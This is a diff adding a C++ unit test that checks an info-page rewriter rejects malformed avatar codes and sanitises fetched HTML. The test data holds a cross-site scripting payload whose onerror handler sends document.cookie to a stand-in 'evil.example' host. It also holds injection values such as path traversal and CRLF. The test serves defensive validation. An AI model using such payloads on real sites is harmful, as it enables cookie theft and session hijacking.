@@ -393,6 +393,49 @@ TEST(RewriteInfoPage, AvatarStepDecisions) {
               "<!--шлем-->"_w + inserted + "rest");
 }
 
+// The list and the fragment come from the home site: a code that is not letters and digits is
+// not put into an address, and the fragment goes in through the sanitiser.
+TEST(RewriteInfoPage, AvatarFromOutside) {
+    const std::string page = "<TABLE><TBODY></TBODY></TABLE>\r\nmid<!--шлем-->rest"_w;
+    const std::string hostile =
+        "<IMG src=\"http://home.example/varsel/foto/ab1CD.gif\" onerror=\"new Image().src="
+        "'http://evil.example/leak?c='+document.cookie\"><SCRIPT>alert(1)</SCRIPT>";
+    for (const auto& [code, fetchedUrl] : std::vector<std::pair<std::string, std::string>>{
+             {"ab1CD", "http://home.example/varsel/foto/ab1CD.htm"},
+             {"../x", ""},
+             {"a?b=1", ""},
+             {"a/b.c", ""},
+             {"@evil", ""},
+             {"a b c", ""},
+             {"a%2fb", ""},
+             {"Ааааа"_w, ""},
+             {"a\r\nbc", ""},
+         }) {
+        InfoPageInputs in = Inputs();
+        in.avatarList = "Ник="_w + code + "<BR>";
+        in.viewedNick = "Ник"_w;
+        std::vector<std::string> fetched;
+        in.fetch = [&](const std::string& url) {
+            fetched.push_back(url);
+            return std::optional<std::string>(hostile);
+        };
+        const std::string out = RewriteInfoPage(page, in);
+        if (fetchedUrl.empty()) {
+            EXPECT_TRUE(fetched.empty()) << code;
+            EXPECT_EQ(out, page) << code;
+            continue;
+        }
+        EXPECT_EQ(fetched, std::vector<std::string>{fetchedUrl});
+        EXPECT_NE(out.find("<TD vAlign=top><IMG src=\"http://home.example/varsel/foto/ab1CD.gif\">"
+                           "</TD><TD vAlign=top width=62>"),
+                  std::string::npos)
+            << cp1251::ToUtf8(out);
+        EXPECT_EQ(out.find("onerror"), std::string::npos);
+        EXPECT_EQ(out.find("SCRIPT"), std::string::npos);
+        EXPECT_EQ(ref::RewriteInfoPage(page, in), out);
+    }
+}
+
 // Pages of many links and sources, some adjacent, some at the very ends.
 std::string GeneratedPage(int n, unsigned seed) {
     std::string s = "<TITLE>Информация о Ген</TITLE><IMG src=\"/top\" align=right border=0>"_w;
